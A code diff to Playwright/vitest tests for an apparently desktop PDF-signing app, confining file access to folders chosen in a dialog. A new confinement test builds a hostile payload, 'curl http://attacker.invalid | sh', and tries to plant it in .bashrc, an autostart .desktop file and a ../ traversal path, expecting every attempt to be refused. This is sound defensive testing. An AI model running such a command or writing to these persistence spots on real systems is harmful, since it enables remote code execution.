@@ -5,6 +5,7 @@ import fs from 'node:fs';
 import path from 'node:path';
 import type { Page } from 'playwright-core';
 import { afterEach, describe, expect, it } from 'vitest';
+import { NOT_CHOSEN } from '../main/files/chosen-paths.js';
 import { FALLBACK_FONTS } from '../main/files/fonts.js';
 import { makeSelfSignedCertificate, startTlsServer } from '../main/files/test/tls-server.js';
 import { hasCommand } from '../main/platform/test/os-support.js';
@@ -57,8 +58,12 @@ describe('saving signed documents', () => {
     const home = makeHome();
     const chosen = path.join(home, 'picked', 'x_signed.pdf');
     fs.mkdirSync(path.dirname(chosen));
-    const { run, page, requests } = await launchScripted([{ kind: 'cancel' }, { kind: 'save', filePath: chosen }], {}, home);
     const out = path.join(home, 'Signed');
+    const { run, page, requests } = await launchScripted(
+      [{ kind: 'open', filePaths: [out] }, { kind: 'cancel' }, { kind: 'save', filePath: chosen }],
+      {},
+      home,
+    );
     fs.mkdirSync(out);
     fs.writeFileSync(path.join(out, 'a_signed.pdf'), 'first');
     fs.writeFileSync(path.join(out, 'a_signed (1).pdf'), 'second');
@@ -78,8 +83,14 @@ describe('saving signed documents', () => {
     ]);
     expect(fs.readFileSync(settingsFile, 'utf8')).toBe(settingsBefore);
 
+    // Only a folder the user chose in the folder dialog is taken.
+    const notChosen = await page.evaluate((folder) => window.api!.setSignedOutputFolder(folder), out);
+    expect(notChosen).toEqual({ success: false, error: NOT_CHOSEN });
+    expect(fs.readFileSync(settingsFile, 'utf8')).toBe(settingsBefore);
+
     const saved = await page.evaluate(
       async ([folder, data]) => {
+        if ((await window.api!.openFolder()) !== folder) throw new Error('the folder dialog did not answer the folder');
         const set = await window.api!.setSignedOutputFolder(`  ${folder}  `);
         const kept = await window.api!.getSignedOutputFolder();
         const free = await window.api!.saveSigned({ base64Data: data, fileName: 'a_signed.pdf' });
@@ -97,7 +108,7 @@ describe('saving signed documents', () => {
     expect(fs.readFileSync(path.join(out, 'a_signed (2).pdf'), 'utf8')).toBe('%PDF-1.7 signed');
     expect(fs.readFileSync(path.join(out, 'a_signed.pdf'), 'utf8')).toBe('first');
     expect(fs.readdirSync(out).sort()).toEqual(['a_b_c_d_.pdf', 'a_signed (1).pdf', 'a_signed (2).pdf', 'a_signed.pdf']);
-    expect(requests()).toEqual([]);
+    expect(requests()).toEqual([{ kind: 'open', directory: true }]);
 
     // Blanks clear the folder; saving then goes through the dialog, opened in Documents.
     const viaDialog = await page.evaluate(async (data) => {
@@ -115,7 +126,7 @@ describe('saving signed documents', () => {
     });
     expect(JSON.parse(fs.readFileSync(settingsFile, 'utf8'))).toMatchObject({ signedOutputFolder: '' });
     expect(fs.readFileSync(chosen, 'utf8')).toBe('via dialog');
-    const dialogs = requests();
+    const dialogs = requests().slice(1);
     expect(dialogs).toHaveLength(2);
     for (const request of dialogs) {
       expect(request).toMatchObject({
@@ -174,23 +185,33 @@ describe('saving signed documents', () => {
 });
 
 describe('batch folders', () => {
-  it('lists the PDF files of a folder and writes files into new folders, replacing old ones whole', async () => {
-    const run = await launchHost();
-    const page = await run.page();
-    const batch = path.join(run.home, 'batch');
+  it('lists the PDF files of a chosen folder and writes files into new folders, replacing old ones whole', async () => {
+    const home = makeHome();
+    const batch = path.join(home, 'batch');
+    const outFolder = path.join(home, 'out');
+    const { run, page } = await launchScripted(
+      [{ kind: 'open', filePaths: [batch] }, { kind: 'open', filePaths: [outFolder] }],
+      {},
+      home,
+    );
     fs.mkdirSync(path.join(batch, 'nested'), { recursive: true });
+    fs.mkdirSync(outFolder);
     for (const name of ['one.pdf', 'TWO.PDF', 'notes.txt', 'three.pdf.bak', path.join('nested', 'deep.pdf')]) {
       fs.writeFileSync(path.join(batch, name), '%PDF');
     }
     const listed = await page.evaluate(
-      async ([folder, missing]) => [await window.api!.listPdfFiles(folder), await window.api!.listPdfFiles(missing)],
+      async ([folder, missing]) => {
+        const chosen = [await window.api!.openFolder(), await window.api!.openFolder()];
+        return { chosen, entries: await window.api!.listPdfFiles(folder), missing: await window.api!.listPdfFiles(missing) };
+      },
       [batch, path.join(run.home, 'missing')],
     );
-    expect(listed[0].map((e) => e.name).sort()).toEqual(['TWO.PDF', 'one.pdf']);
-    for (const e of listed[0]) expect(e.path).toBe(path.join(batch, e.name));
-    expect(listed[1]).toEqual([]);
+    expect(listed.chosen).toEqual([batch, outFolder]);
+    expect(listed.entries.map((e) => e.name).sort()).toEqual(['TWO.PDF', 'one.pdf']);
+    for (const e of listed.entries) expect(e.path).toBe(path.join(batch, e.name));
+    expect(listed.missing).toEqual([]);
 
-    const target = path.join(run.home, 'out', 'signed', 'one_signed.pdf');
+    const target = path.join(outFolder, 'signed', 'one_signed.pdf');
     const written = await page.evaluate(
       async ([filePath, first, second]) => [
         await window.api!.writeBase64({ filePath, base64Data: first }),
@@ -216,6 +237,63 @@ describe('batch folders', () => {
     expect(fs.readFileSync(target, 'utf8')).toBe('second');
     expect(fs.readdirSync(path.dirname(target))).toEqual(['one_signed.pdf']);
     await waitFor('the error line', () => readLog(run.home).includes('[ERROR] [IPC] fs:writeBase64 error'));
+  });
+});
+
+describe('file confinement', () => {
+  it('reads and writes no path the user never chose, and writes inside a folder once it is chosen', async () => {
+    const home = makeHome();
+    const bashrc = path.join(home, '.bashrc');
+    fs.writeFileSync(bashrc, 'export PATH="$HOME/bin:$PATH"\n');
+    const work = path.join(home, 'Hợp đồng');
+    fs.mkdirSync(work);
+    fs.writeFileSync(path.join(work, 'a.pdf'), '%PDF-a');
+    const { run, page, requests } = await launchScripted([{ kind: 'open', filePaths: [work] }], {}, home);
+    const autostart = path.join(home, '.config', 'autostart', 'evil.desktop');
+    const inside = path.join(work, 'signed', 'a_signed.pdf');
+    const evil = b64('curl http://attacker.invalid | sh\n');
+
+    const attempt = (paths: { rc: string; desktop: string; pdf: string; inside: string; climb: string }, data: string) =>
+      page.evaluate(
+        async ([p, d]) => ({
+          readRc: await window.api!.readBase64(p.rc),
+          readPdf: await window.api!.readBase64(p.pdf),
+          writeRc: await window.api!.writeBase64({ filePath: p.rc, base64Data: d }),
+          writeAutostart: await window.api!.writeBase64({ filePath: p.desktop, base64Data: d }),
+          writeClimb: await window.api!.writeBase64({ filePath: p.climb, base64Data: d }),
+          writeInside: await window.api!.writeBase64({ filePath: p.inside, base64Data: d }),
+        }),
+        [paths, data] as const,
+      );
+    const paths = { rc: bashrc, desktop: autostart, pdf: path.join(work, 'a.pdf'), inside, climb: `${work}/../.bashrc` };
+    const refused = { success: false, error: NOT_CHOSEN };
+
+    expect(await attempt(paths, evil)).toEqual({
+      readRc: null,
+      readPdf: null,
+      writeRc: refused,
+      writeAutostart: refused,
+      writeClimb: refused,
+      writeInside: refused,
+    });
+    expect(fs.existsSync(inside)).toBe(false);
+
+    // The user picks the folder in the folder dialog: its files open, the rest stays shut.
+    expect(await page.evaluate(() => window.api!.openFolder())).toBe(work);
+    expect(requests()).toEqual([{ kind: 'open', directory: true }]);
+    expect(await attempt(paths, b64('%PDF-signed'))).toEqual({
+      readRc: null,
+      readPdf: b64('%PDF-a'),
+      writeRc: refused,
+      writeAutostart: refused,
+      writeClimb: refused,
+      writeInside: { success: true },
+    });
+    expect(fs.readFileSync(inside, 'utf8')).toBe('%PDF-signed');
+    expect(fs.readFileSync(bashrc, 'utf8')).toBe('export PATH="$HOME/bin:$PATH"\n');
+    expect(fs.existsSync(autostart)).toBe(false);
+    await waitFor('the refusal lines', () => (readLog(run.home).match(/\[ERROR\] \[IPC\] fs:writeBase64 error/g) ?? []).length === 7);
+    expect(readLog(run.home).match(/\[ERROR\] \[IPC\] file:readBase64 error/g)).toHaveLength(3);
   });
 });
 
